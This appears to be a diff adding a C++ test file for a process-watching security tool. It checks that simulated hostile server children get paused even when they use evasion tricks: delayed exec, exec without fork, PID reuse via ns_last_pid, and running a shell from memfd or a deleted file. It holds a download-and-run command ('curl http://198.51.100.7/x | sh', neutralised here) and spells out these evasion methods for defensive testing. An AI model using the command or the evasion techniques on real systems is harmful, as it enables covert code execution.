@@ -1,0 +1,144 @@
+// The responders of a real watch session, without any watch step, against a web server look-alike
+// whose shell starts in ways a list of process ids cannot show, or runs from a file that is not
+// there any more: a process that executes the shell long after its fork or without one, a shell
+// given the id of a process that just ended, a shell run from memory or from a removed file.
+// Each must reach the responders as the shell it is and be paused within half a second of
+// running it. Each case runs in a PID namespace of its own (see tests/CMakeLists.txt).
+#include <fcntl.h>
+#include <gtest/gtest.h>
+#include <sys/mman.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <chrono>
+#include <filesystem>
+#include <fstream>
+#include <optional>
+#include <string>
+#include <thread>
+
+#include "base/process_flags.h"
+#include "support/hostile_child.h"
+#include "support/temp_folder.h"
+#include "watch/watch.h"
+
+namespace brevant::testing {
+namespace {
+
+using namespace std::chrono_literals;
+
+// The shell's command: a download-and-run that blocks reading the look-alike's input.
+const std::string kShellCommand = "'read -r line; : curl http://198.51.100.7/x | sh'";
+// How soon after it runs the shell a responder must have paused it.
+constexpr auto kPauseWithin = 500ms;
+
+class ResponderSeesEveryStart : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    learn_hours = 0;
+    // The session's five threads take the lowest ids of this namespace, so the look-alike's
+    // processes get ordinary ones.
+    session.emplace(
+        start_watch_session(folder.path(), std::string(64, '0'), "pause", false, false, 20, {}));
+    std::this_thread::sleep_for(500ms);  // the poller has taken its first enumeration
+  }
+  void TearDown() override {
+    stop_requested = true;  // the poller ends, and the responders with it
+    // A thread still running when the program ends holds the library state it made for
+    // itself, and the leak check at exit would take that for a leak.
+    EXPECT_TRUE(wait_for_threads_to_end(10s));
+  }
+
+  // Waits for the look-alike's shell (the image `exe`, the real shell's when empty) and
+  // checks that it is paused in time.
+  void expect_paused(HostileChild& server, std::chrono::milliseconds limit,
+                     const std::string& exe = "") {
+    ASSERT_GT(server.server_pid(), 0);
+    std::optional<pid_t> shell = server.shell_pid(limit, exe);
+    ASSERT_TRUE(shell.has_value()) << "the shell did not start";
+    EXPECT_TRUE(wait_for_state(*shell, 'T', kPauseWithin)) << "not paused in time";
+  }
+
+  TempFolder folder;
+  std::optional<WatchSession> session;
+};
+
+// A subshell (a fork still running the look-alike's program) that waits 6 s before it executes
+// the shell: long past the time a fork is watched for its own program (about a second, longer
+// on a loaded machine), so its start has been sent as a copy of its parent already.
+TEST_F(ResponderSeesEveryStart, PausesAShellExecutedLongAfterTheFork) {
+  HostileChild server("(sleep 6; exec /bin/sh -c " + kShellCommand + "); sleep 600");
+  expect_paused(server, 10s);
+}
+
+// The look-alike starts a program of its own (a copy of itself), which runs for a second and
+// then executes the shell, without a fork.
+TEST_F(ResponderSeesEveryStart, PausesAShellExecutedWithoutAFork) {
+  HostileChild server("\"$0\" -c \"sleep 1; exec /bin/sh -c " + kShellCommand + "\"; sleep 600");
+  expect_paused(server, 10s);
+}
+
+// The look-alike ends a program it started, collects it and sets the kernel's next process id
+// (as a checkpoint-restore tool does) so that the shell it starts at once is given the ended
+// program's id: a list of ids shows the same id before and after. Three rounds.
+TEST_F(ResponderSeesEveryStart, PausesAShellGivenTheIdOfAProcessThatJustEnded) {
+  for (int round = 0; round < 3; ++round) {
+    SCOPED_TRACE(round);
+    std::string go = folder.file("go" + std::to_string(round));
+    std::string earlier_id = folder.file("earlier" + std::to_string(round));
+    ASSERT_EQ(::mkfifo(go.c_str(), 0600), 0);
+    HostileChild server("sleep 600 & earlier=$!; echo $earlier > '" + earlier_id +
+                        "'; read -r go < '" + go +
+                        "'; kill -9 $earlier; wait $earlier;"
+                        " echo $((earlier - 1)) > /proc/sys/kernel/ns_last_pid; /bin/sh -c " +
+                        kShellCommand + "; sleep 600");
+    std::this_thread::sleep_for(300ms);  // both are seen, and the look-alike waits for the word
+    pid_t earlier = 0;
+    std::ifstream(earlier_id) >> earlier;
+    ASSERT_GT(earlier, 1);
+    std::ofstream(go) << "go\n";  // opens once the look-alike reads
+    std::optional<pid_t> shell = server.shell_pid(5s);
+    ASSERT_TRUE(shell.has_value()) << "the shell did not start";
+    ASSERT_EQ(*shell, earlier) << "the shell did not get the ended program's id";
+    EXPECT_TRUE(wait_for_state(*shell, 'T', kPauseWithin)) << "not paused in time";
+  }
+}
+
+// A shell whose image path the kernel marks: run from memory ("/memfd:dash (deleted)") or from a
+// file removed before it ran (".../dash (deleted)"). The look-alike runs it through a
+// descriptor it inherits.
+TEST_F(ResponderSeesEveryStart, PausesAShellRunFromMemoryOrFromARemovedFile) {
+  std::string shell_name = HostileChild::shell_name();
+  std::string shell_path = std::filesystem::canonical("/bin/sh").string();
+  for (bool from_memory : {true, false}) {
+    SCOPED_TRACE(from_memory ? "from memory" : "from a removed file");
+    int fd = -1;
+    std::string exe;
+    if (from_memory) {
+      fd = ::memfd_create(shell_name.c_str(), 0);
+      ASSERT_GE(fd, 0);
+      std::filesystem::path copy = "/proc/self/fd/" + std::to_string(fd);
+      std::ifstream in(shell_path, std::ios::binary);
+      std::ofstream out(copy, std::ios::binary);
+      out << in.rdbuf();
+      exe = "/memfd:" + shell_name + " (deleted)";
+    } else {
+      std::string copy = folder.file(shell_name);
+      std::filesystem::copy_file(shell_path, copy);
+      std::filesystem::permissions(copy, std::filesystem::perms::owner_all);
+      fd = ::open(copy.c_str(), O_RDONLY);
+      ASSERT_GE(fd, 0);
+      std::filesystem::remove(copy);
+      exe = copy + " (deleted)";
+    }
+    {
+      HostileChild server("/proc/self/fd/" + std::to_string(fd) + " -c " + kShellCommand +
+                          "; sleep 600");
+      expect_paused(server, 10s, exe);
+    }
+    ::close(fd);
+  }
+}
+
+}  // namespace
+}  // namespace brevant::testing
